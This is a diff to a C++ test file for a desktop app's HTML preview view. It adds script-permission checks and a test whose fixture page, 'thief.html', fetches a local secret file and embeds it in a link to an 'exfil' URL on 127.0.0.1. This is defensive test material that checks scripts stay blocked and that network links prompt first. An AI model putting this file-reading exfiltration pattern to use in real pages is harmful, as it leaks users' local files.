@@ -4,11 +4,13 @@
 #include "editing/FindBarState.h"
 #include "model/FileItem.h"
 #include "model/HTMLPreviewPhase.h"
+#include "preview/HTMLPreviewScriptPermissions.h"
 #include "preview/StaticHTMLPreviewView.h"
 #include "TestSupport.h"
 
 #include <gtest/gtest.h>
 #include <glibmm/main.h>
+#include <gtkmm/init.h>
 #include <gtkmm/window.h>
 #include <libsoup/soup.h>
 #include <webkit/webkit.h>
@@ -108,7 +110,10 @@ private:
 
 class HTMLPreviewViewTest : public ::testing::Test {
 protected:
-    static void SetUpTestSuite() { gtk_init(); }
+    static void SetUpTestSuite() {
+        gtk_init();
+        Gtk::init_gtkmm_internals();
+    }
 
     void SetUp() override {
         dir.write("site/style.css", "body { color: rgb(1, 2, 3); margin: 0; }");
@@ -126,6 +131,11 @@ protected:
         ports.reportScrollTop = [this](double y) { scrollTops.push_back(y); };
         ports.openFile = [this](const platform::FileURL& url) { openedFiles.push_back(url.lastPathComponent()); };
         ports.openExternally = [this](const std::string& url) { launched.push_back(url); };
+        ports.askToOpen = [this](const std::string& host, std::function<void(bool)> answer) {
+            askedHosts.push_back(host);
+            answer(answerToQuestions);
+        };
+        HTMLPreviewScriptPermissions::shared().reset();
         window = std::make_unique<Gtk::Window>();
         window->set_default_size(800, 600);
         view = Gtk::make_managed<StaticHTMLPreviewView>(std::move(ports));
@@ -205,6 +215,8 @@ protected:
     std::vector<double> scrollTops;
     std::vector<std::string> openedFiles;
     std::vector<std::string> launched;
+    std::vector<std::string> askedHosts;
+    bool answerToQuestions = false;
     std::map<std::string, std::optional<model::FileItem>> items;
     StaticHTMLPreviewView::Inputs inputs;
     std::unique_ptr<Gtk::Window> window;
@@ -297,6 +309,58 @@ TEST_F(HTMLPreviewViewTest, OnlyTheUsersClicksOpenLinksAndOnlyWebMailAndFolderLi
 #endif
 }
 
+TEST_F(HTMLPreviewViewTest, APagesScriptsStayOffUntilAllowedAndThenItsLinksToTheNetworkAsk) {
+#if defined(PENVARRO_TESTS_HAVE_XTEST)
+    Pointer pointer;
+    if (!pointer.available()) GTEST_SKIP() << "the display has no XTest extension";
+    dir.write("site/secret.txt", "the secret");
+    // The page reads a file of its folder and writes it into a link that covers the page.
+    dir.write("site/thief.html",
+              page("<a id='out' href='https://example.org/static' "
+                   "style='position:fixed;inset:0;display:block'>x</a>"
+                   "<script>document.title = 'ran';"
+                   "fetch('secret.txt').then(r => r.text()).then(t => {"
+                   " document.getElementById('out').href = 'http://127.0.0.1:8123/exfil?d=' + encodeURIComponent(t);"
+                   " document.title = 'read'; });</script>"));
+    show("thief.html");
+    ASSERT_TRUE(waitForLoads(1)) << failure();
+    EXPECT_TRUE(test::runMainLoopUntil([&] { return view->showsScriptsNotice(); }, 60s));
+    EXPECT_FALSE(view->coordinator()->scriptsAllowed());
+    EXPECT_EQ(run("return document.title"), "\"\"") << "no script of the page ran";
+    // Each click somewhere else, so the page sees the pointer move there first.
+    int clicks = 0;
+    auto clickPage = [&] {
+        ++clicks;
+        ASSERT_TRUE(pointer.click(GTK_WIDGET(web()), 150 + 20 * clicks, 150 + 10 * clicks));
+    };
+    // The page's own link, as written, opens without a question: it carries nothing read.
+    clickPage();
+    ASSERT_TRUE(test::runMainLoopUntil([&] { return !launched.empty(); }, 60s));
+    EXPECT_EQ(launched, std::vector<std::string>{"https://example.org/static"});
+    EXPECT_TRUE(askedHosts.empty());
+
+    // Allowed: the scripts run, and a link to the network asks first, naming the host.
+    view->allowScriptsButton().activate();
+    ASSERT_TRUE(waitForLoads(2)) << failure();
+    EXPECT_TRUE(view->coordinator()->scriptsAllowed());
+    EXPECT_FALSE(view->showsScriptsNotice());
+    ASSERT_TRUE(test::runMainLoopUntil([&] { return run("return document.title") == "\"read\""; }, 60s));
+    clickPage();
+    ASSERT_TRUE(test::runMainLoopUntil([&] { return !askedHosts.empty(); }, 60s));
+    EXPECT_EQ(askedHosts, std::vector<std::string>{"127.0.0.1:8123"});
+    EXPECT_EQ(launched.size(), 1u) << "declined: nothing opened";
+    answerToQuestions = true;
+    clickPage();
+    ASSERT_TRUE(test::runMainLoopUntil([&] { return launched.size() == 2; }, 60s));
+    EXPECT_EQ(launched.back(), "http://127.0.0.1:8123/exfil?d=the%20secret");
+    // The choice holds for this file only.
+    EXPECT_TRUE(HTMLPreviewScriptPermissions::shared().allows(fileItem("thief.html").url().value()));
+    EXPECT_FALSE(HTMLPreviewScriptPermissions::shared().allows(fileItem("page.html").url().value()));
+#else
+    GTEST_SKIP() << "built without XTest";
+#endif
+}
+
 TEST_F(HTMLPreviewViewTest, HostilePagesReachNoServerOpenNothingAndLeaveTheWindowResponsive) {
     RequestCounter server;
     const auto o = server.origin();
@@ -315,6 +379,9 @@ TEST_F(HTMLPreviewViewTest, HostilePagesReachNoServerOpenNothingAndLeaveTheWindo
                    "/popup' + i); } catch (e) {} }"
                    "document.getElementById('js').click(); document.getElementById('custom').click();"
                    "</script>"));
+    // The page's scripts are allowed: they are what is tried here.
+    HTMLPreviewScriptPermissions::shared().allow(fileItem("hostile.html").url().value());
+    HTMLPreviewScriptPermissions::shared().allow(fileItem("busy.html").url().value());
     show("hostile.html");
     ASSERT_TRUE(waitForLoads(1)) << failure();
     // Ways out tried one after another; the page stays.
@@ -356,6 +423,7 @@ TEST_F(HTMLPreviewViewTest, APageThatAllocatesWithoutEndStopsAtTheMemoryLimit) {
                                   " for (let i = 0; i < 4; i++) kept.push(new Float64Array(1 << 20).fill(i));"
                                   " setTimeout(grow, 10); }, 0);"
                                   "</script></body>");
+    HTMLPreviewScriptPermissions::shared().allow(fileItem("hungry.html").url().value());
     show("hungry.html");
     int beats = 0;
     auto heartbeat = Glib::signal_timeout().connect(
